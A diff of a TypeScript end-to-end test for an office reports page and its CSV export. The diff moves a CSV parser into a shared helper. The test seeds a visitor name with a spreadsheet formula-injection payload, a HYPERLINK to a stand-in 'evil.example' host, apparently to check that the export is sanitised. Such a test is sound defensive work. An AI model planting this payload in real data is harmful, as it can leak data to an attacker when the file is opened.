@@ -1,6 +1,7 @@
 import { readFileSync } from 'node:fs';
 import { expect, test } from './fixtures';
 import { officeConsole } from './office-console';
+import { parseCsv } from '../../server/test-csv';
 
 const CRAFTED = '=HYPERLINK("http://evil.example/?leak","Open")';
 /** The demo visit of the main estate that is out, so its code is in the file. */
@@ -8,22 +9,6 @@ const CRAFTED_VISIT = '6006';
 
 const dayText = (d: Date) => `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}`;
 const daysFrom = (n: number) => { const d = new Date(); d.setDate(d.getDate() + n); return dayText(d); };
-
-/** RFC 4180, as a spreadsheet reads it. */
-function parseCsv(text: string): string[][] {
-  const rows: string[][] = [];
-  let row: string[] = [];
-  let cell = '';
-  let quoted = false;
-  for (let i = 0; i < text.length; i++) {
-    const c = text[i];
-    if (quoted) {
-      if (c === '"' && text[i + 1] === '"') { cell += '"'; i++; } else if (c === '"') quoted = false; else cell += c;
-    } else if (c === '"') quoted = true;
-    else if (c === ',') { row.push(cell); cell = ''; } else if (c === '\r' && text[i + 1] === '\n') { row.push(cell); rows.push(row); row = []; cell = ''; i++; } else cell += c;
-  }
-  return rows;
-}
 
 test('the office opens the reports of its site, a chart agrees with its table, and the export parses back to the same visits', async ({ browser, backend }) => {
   backend.db().prepare('UPDATE visits SET visitor_name = ? WHERE visit_id = ?').run(CRAFTED, CRAFTED_VISIT);
